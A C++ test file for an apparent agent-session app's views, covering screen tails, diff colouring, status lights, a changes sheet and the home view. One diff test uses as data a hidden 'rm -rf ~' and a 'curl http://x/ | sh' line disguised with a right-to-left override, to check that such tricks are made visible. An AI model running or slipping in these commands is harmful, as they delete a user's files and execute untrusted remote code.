/*
 * Runs the agent views against an AppFixture, and checks the text helpers ScreenTail and DiffText
 * on their own with plain strings. The view tests build a widget over the fixture's model, put it
 * into a Screen and then ask which texts that Screen shows. Terminals, phases and sheets change in
 * the background, so the tests wait for a state before they check what depends on it.
 */
#include "app/roles/Navigation.h"
#include "app/tools/ToolsStore.h"
#include "base/Names.h"
#include "base/Settings.h"
#include "support/app/AppFixture.h"
#include "support/app/SampleWorld.h"
#include "support/ui/Screen.h"
#include "ui/agent/ChangesSheet.h"
#include "ui/agent/DiffText.h"
#include "ui/agent/GridTile.h"
#include "ui/agent/GridView.h"
#include "ui/agent/HomeView.h"
#include "ui/agent/ScreenTail.h"
#include "ui/kit/StatusParts.h"
#include "ui/shell/Parts.h"

namespace lumvane::test {
namespace {

TEST(ScreenTail, KeepsTheLastLinesAboveTheBlankOnes)
{
    // Each pair is a screen and the tail expected from its last 3 lines, cut to 5 characters. In
    // the third, the blank end goes first, then "one" as the fourth line from below, and " four "
    // loses its last space. An emoji joined from several code points counts as one character. The
    // line of "cut off" is only spaces once it is cut, so it goes as well.
    const std::pair<QString, QString> cases[]{
        {"", ""},
        {" \n\t\n", ""},
        {"one\ntwo\n\n four \n \t\n\n", "two\n\n four"},
        {"👩‍💻23456789", "👩‍💻2345"},
        {"kept\n     cut off", "kept"},
        {"kept\n\u00a0", "kept\n\u00a0"}, // only spaces and tabs make a line blank
    };
    for (const auto& [screen, tail] : cases)
        EXPECT_EQ(ScreenTail::tail(screen, 3, 5), tail);
}

TEST(GridView, ALightBreathesOnlyWhileItsAgentWorks)
{
    AppFixture app;
    // The script reports its phase and then becomes cat, which waits for input, so the session
    // stays open while its tile is looked at.
    const QString working = app.run("report working; exec cat", "busy");
    const QString asking = app.run("report blocked:kind=question; exec cat", "asks");
    ASSERT_TRUE(app.waitForPhase(working, AgentPhase::working));
    ASSERT_TRUE(app.waitForPhase(asking, {AgentPhase::needs, AgentPhase::question}));
    const Screen screen(make<GridView>(Parts::sessions(app.model)), {900, 700});
    ASSERT_TRUE(waitUntil([&] { return screen.shows("busy") && screen.shows("asks"); }));
    // Finds the tile by its title and asks the first light in it. A missing tile is a failure of
    // its own, because the false returned for it would otherwise satisfy the check on "asks".
    const auto pulsing = [&](const QString& title) {
        for (GridTile* tile : Widgets::descendants<GridTile>(screen.window())) {
            const auto texts = Widgets::descendants<Text>(tile);
            if (std::ranges::any_of(texts, [&](const Text* text) { return text->text() == Names::shown(title); }))
                return Widgets::descendants<StatusLight>(tile).first()->pulses();
        }
        ADD_FAILURE() << "no tile for " << title;
        return false;
    };
    EXPECT_TRUE(pulsing("busy"));
    EXPECT_FALSE(pulsing("asks"));
}

TEST(DiffText, ColoursALineByItsStart)
{
    // The headers share their first characters with other lines: "--- a/x" is muted although
    // "-old" is coral, and "diff --git" is muted although "different" is ordinary text. The longer
    // starts therefore have to win over the single signs.
    const std::pair<QString, Color> cases[]{
        {"--- a/x", Theme::muted}, {"+++ b/x", Theme::muted}, {"diff --git", Theme::muted}, {"different", Theme::ink},
        {"-old", Theme::coral},    {"+new", Theme::grass},    {"@@ -1 +1 @@", Theme::sky},  {"", Theme::ink},
    };
    for (const auto& [line, color] : cases)
        EXPECT_EQ(DiffText::color(line), color) << line;
}

TEST(DiffText, MarksWhatWouldHideInALine)
{
    // A carriage return or a right-to-left override could make a line read differently from what
    // it holds, so each is spelled out as a mark. The text direction is fixed for the same reason.
    const DiffText diff("+echo hello\rrm -rf ~\n+curl http://x/ \u202E| sh\n");
    EXPECT_EQ(diff.toPlainText(), "+echo hello‹CR›rm -rf ~\n+curl http://x/ ‹RLO›| sh\n");
    EXPECT_EQ(diff.document()->defaultTextOption().textDirection(), Qt::LeftToRight);
}

TEST(ChangesSheet, SaysWhyThereIsNothingToShow)
{
    AppFixture app;
    const Screen screen(make<View>().fill());
    const std::pair<std::optional<QString>, QString> cases[]{
        {Paths::home(), Paths::home() + " isn't in a git repository."},
        {std::nullopt, "This session's folder isn't known."},
    };
    for (const auto& [folder, sentence] : cases) {
        make<ChangesSheet>(app.model.runtime(), app.model.tools(), ClaudeSession{.name = "Tidy up", .cwd = folder})
            .open(screen.window());
        EXPECT_TRUE(waitUntil([&] { return screen.shows(sentence); })) << screen.texts().join(" | ");
        EXPECT_TRUE(screen.shows("Changes by Tidy up"));
        screen.click("Done");
    }

    // A terminal goes by the name that every view gives it.
    const QString address = app.run("cat", "plan");
    // This copy is taken before the rename, so the new name can only come from the tools store,
    // where it is kept under the terminal's address key.
    const RuntimeTerminal terminal = *app.model.runtime().terminal(address);
    app.model.tools().rename(terminal.addressKey(), "Renamed");
    make<ChangesSheet>(app.model.runtime(), app.model.tools(), terminal).open(screen.window());
    EXPECT_TRUE(waitUntil([&] { return screen.shows("Changes by Renamed"); })) << screen.texts().join(" | ");
}

TEST(HomeView, ListsEightProjectsAndTheFiveNewestConversationsThatAreNotArchived)
{
    AppFixture app;
    const Screen screen(make<HomeView>(Parts::sessions(app.model)), {900, 1000});
    EXPECT_FALSE(screen.shows("Continue"));
    screen.click("Find my projects");
    EXPECT_EQ(app.model.navigation().mode(), Navigation::Mode::tools);

    ToolsStore& tools = app.model.tools();
    settings().readsHistory.setValue(true);
    for (int age = 0; age < 10; ++age) {
        const QString number = QString::number(age);
        const QString folder = makeRepository("project" + number);
        tools.addProject(folder);
        // The last argument grows from 10 to 100 with the number, and a larger one means an older
        // conversation, so "Talk 0" is the newest.
        SampleWorld::writeConversation(Uuid::random().lower(), "Talk " + number, folder, 10 * age + 10);
    }
    await(tools.refreshSessions());
    // The sessions are ordered from the newest, so this archives "Talk 1". "Talk 5" moves up to
    // fill the five places.
    tools.archive(tools.sessions().at(1));

    EXPECT_FALSE(screen.shows("No projects yet"));
    EXPECT_EQ(screen.texts().filter("~/project").size(), 8);
    EXPECT_FALSE(screen.shows("~/project8"));
    EXPECT_THAT(screen.texts().filter("Talk "),
                testing::UnorderedElementsAre("Talk 0", "Talk 2", "Talk 3", "Talk 4", "Talk 5"));
    saveScreenshots(screen.window(), "home");
}

} // namespace
} // namespace lumvane::test
